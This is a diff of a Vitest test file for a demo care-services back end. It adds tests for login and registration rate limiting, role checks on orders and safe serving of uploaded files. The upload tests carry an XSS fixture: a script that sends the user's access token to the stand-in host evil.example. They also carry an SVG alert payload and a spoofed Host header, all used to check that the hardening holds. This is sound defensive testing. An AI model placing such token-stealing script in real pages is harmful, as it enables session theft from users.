@@ -1,5 +1,5 @@
 // @vitest-environment node
-import { beforeEach, describe, expect, it, vi } from 'vitest'
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
 import { app, resetDemo } from '../../api.ts'
 import { uploadedFile } from '../../files.ts'
 
@@ -107,12 +107,13 @@ describe('account area of the demo back end', () => {
     const form = { username: 'xiaoli', mobile: '13912345679', password: 'abc123', store_id: 10001 }
     await call('/login/register', { body: { ...form, dept_id: 1, position_id: 1 } })
     const { data } = await login('xiaoli', 'abc123')
-    // no shop and no role: it cannot redeem anything of a shop
+    // no shop: it cannot redeem anything of a shop
     expect(data.staff).toMatchObject({ dept_id: 239, dept_name: '居家护理部', shop_id: 0 })
     const info = await call('staff/info', { token: data.token })
     expect(info.data.staffInfo).toMatchObject({ staff_id: data.staff.id, is_shop_manager: 0 })
+    // and no role: no client's order either, until the institution gives it one
     const orders = await call('order/list&page=1', { token: data.token })
-    expect(orders).toMatchObject({ status: 200, data: { list: { total: 0 } } })
+    expect(orders).toMatchObject({ status: 403, data: {} })
   })
 
   it('ends the login and the account on a logoff', async () => {
@@ -178,5 +179,150 @@ describe('account area of the demo back end', () => {
     const picture = new FormData()
     picture.append('file', new File(['x'], 'a.jpg', { type: 'image/jpeg' }))
     expect((await call('upload/audio', { form: picture, token: data.token })).message).toBe('请上传音频文件')
+  })
+
+  describe('slowing failed attempts', () => {
+    afterEach(() => vi.useRealTimers())
+
+    it('slows the attempts after five wrong passwords of an account, and not a right one before', async () => {
+      vi.useFakeTimers({ toFake: ['Date'] })
+      for (let i = 0; i < 5; i++) expect((await login('wangfang', 'nope')).message).toBe('账号或密码错误')
+      // a right password of another account from the same place goes through
+      expect((await login('zhangli')).status).toBe(200)
+      const answers = []
+      for (let i = 0; i < 5; i++) answers.push(await login('wangfang', i === 4 ? '123456' : 'nope'))
+      // the sixth failure is still answered, then every attempt waits: the tenth, and a right one too
+      expect(answers[0].message).toBe('账号或密码错误')
+      for (const a of answers.slice(1))
+        expect(a).toMatchObject({ status: 429, message: '登录失败次数过多，请30秒后再试' })
+      vi.setSystemTime(Date.now() + 30_000)
+      expect((await login('wangfang', 'nope')).message).toBe('账号或密码错误')
+      // each failure past the free ones doubles the wait
+      expect((await login('wangfang')).message).toBe('登录失败次数过多，请1分钟后再试')
+      vi.setSystemTime(Date.now() + 60_000)
+      expect((await login('wangfang')).status).toBe(200)
+      // a right password starts the account afresh
+      expect((await login('wangfang', 'nope')).message).toBe('账号或密码错误')
+    })
+
+    it('slows an address that tries many accounts, and an unknown name like a known one', async () => {
+      const names = Array.from({ length: 20 }, (_, i) => `nobody${i}`)
+      for (const name of names) expect((await login(name, 'nope')).message).toBe('账号或密码错误')
+      expect((await login('nobody20', 'nope')).message).toBe('账号或密码错误')
+      expect((await login('zhangli')).status).toBe(429)
+      for (let i = 0; i < 5; i++) await login('nobody0', 'nope')
+      resetDemo()
+      expect((await login('zhangli')).status).toBe(200)
+    })
+
+    it('slows registrations that keep hitting names in use', async () => {
+      const form = (username: string) => ({
+        username,
+        mobile: '13912345678',
+        password: 'abc123',
+        store_id: 10001,
+      })
+      const names = ['zhangli', 'wangfang', 'liming', 'chenjing', 'zhaoqiang', 'sunli']
+      for (const name of names)
+        expect((await call('/login/register', { body: form(name) })).message).toBe('用户名已存在')
+      expect(await call('/login/register', { body: form('someone-new') })).toMatchObject({
+        status: 429,
+        message: '注册失败次数过多，请30秒后再试',
+      })
+    })
+  })
+
+  describe('serving uploads', () => {
+    const HTML = '<html><script>fetch("//evil.example/?t="+localStorage.AccessToken)</script></html>'
+    const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'
+
+    async function served(
+      path: string,
+      name: string,
+      type: string,
+      body: string | Uint8Array<ArrayBuffer> = HTML,
+    ) {
+      const { data } = await login()
+      const form = new FormData()
+      form.append('file', new File([body], name, { type }))
+      const res = await call(path, { form, token: data.token })
+      const info = res.data.fileInfo
+      if (!info) return { refused: res.message }
+      const address = new URL(info.external_url)
+      const answer = await app.request(address.pathname + address.search)
+      return {
+        type: answer.headers.get('content-type'),
+        download: answer.headers.get('content-disposition')?.startsWith('attachment') ?? false,
+        nosniff: answer.headers.get('x-content-type-options'),
+      }
+    }
+
+    it.each([
+      ['an HTML page', 'upload/annex', 'report.html', 'text/html'],
+      ['an SVG picture', 'upload/annex', 'chart.svg', 'image/svg+xml'],
+      ['a script', 'upload/annex', 'x.js', 'text/javascript'],
+      ['an XHTML page', 'upload/annex', 'x.xhtml', 'application/xhtml+xml'],
+      ['a file of no type', 'upload/annex', 'x', ''],
+      ['HTML sent as a video', 'upload/video', 'x.html', 'video/html'],
+    ])(
+      'never shows %s in place: it goes out as a download that is not sniffed',
+      async (_, path, name, type) => {
+        const answer = await served(path, name, type, type.includes('svg') ? SVG : HTML)
+        expect(answer).toEqual({ type: 'application/octet-stream', download: true, nosniff: 'nosniff' })
+      },
+    )
+
+    it.each([
+      ['a PDF', 'upload/annex', 'a.pdf', 'application/pdf', { type: 'application/pdf', download: true }],
+      ['a photo', 'upload/image', 'a.png', 'image/png', { type: 'image/png', download: false }],
+      [
+        'a recording',
+        'upload/audio',
+        'a.webm',
+        'audio/webm;codecs=opus',
+        { type: 'audio/webm', download: false },
+      ],
+      ['a video', 'upload/video', 'a.mp4', 'video/mp4', { type: 'video/mp4', download: false }],
+    ])('serves %s as what it is', async (_, path, name, type, expected) => {
+      expect(await served(path, name, type, new Uint8Array([1, 2, 3]))).toEqual({
+        ...expected,
+        nosniff: 'nosniff',
+      })
+    })
+
+    it.each([
+      ['upload/image', 'a.svg', 'image/svg+xml', '请上传图片文件'],
+      ['upload/imageWithWater', 'a.html', 'text/html', '请上传图片文件'],
+      ['upload/video', 'a.html', 'text/html', '请上传视频文件'],
+    ])('refuses on %s a file that is not its kind (%s)', async (path, name, type, message) => {
+      expect(await served(path, name, type)).toEqual({ refused: message })
+    })
+
+    it('builds the address on its own origin, never on the caller’s Host', async () => {
+      const { data } = await login()
+      const form = new FormData()
+      form.append('file', new File(['x'], 'a.png', { type: 'image/png' }))
+      const res = await app.request(route('upload/image'), {
+        method: 'POST',
+        headers: { 'Access-Token': data.token, Host: 'evil.example' },
+        body: form,
+      })
+      expect((await res.json()).data.fileInfo.external_url).toMatch(/^http:\/\/localhost\/demo-files\//)
+    })
+
+    it('serves a seed file only with a login of its institution', async () => {
+      const report = '/demo-files/chat-report.pdf'
+      const token = (who: string, store = 10001) => login(who, '123456', store).then((r) => r.data.token)
+      expect((await app.request(report)).status).toBe(401)
+      const elsewhere = await token('sunli', 10002)
+      expect((await app.request(report, { headers: { 'Access-Token': elsewhere } })).status).toBe(401)
+      const answer = await app.request(report, { headers: { 'Access-Token': await token('zhangli') } })
+      expect(answer.status).toBe(200)
+      expect(answer.headers.get('content-disposition')).toMatch(/^attachment/)
+      // the app's own icons are every institution's
+      const icon = '/demo-files/notice-order.svg'
+      expect((await app.request(icon)).status).toBe(401)
+      expect((await app.request(icon, { headers: { 'Access-Token': elsewhere } })).status).toBe(200)
+    })
   })
 })
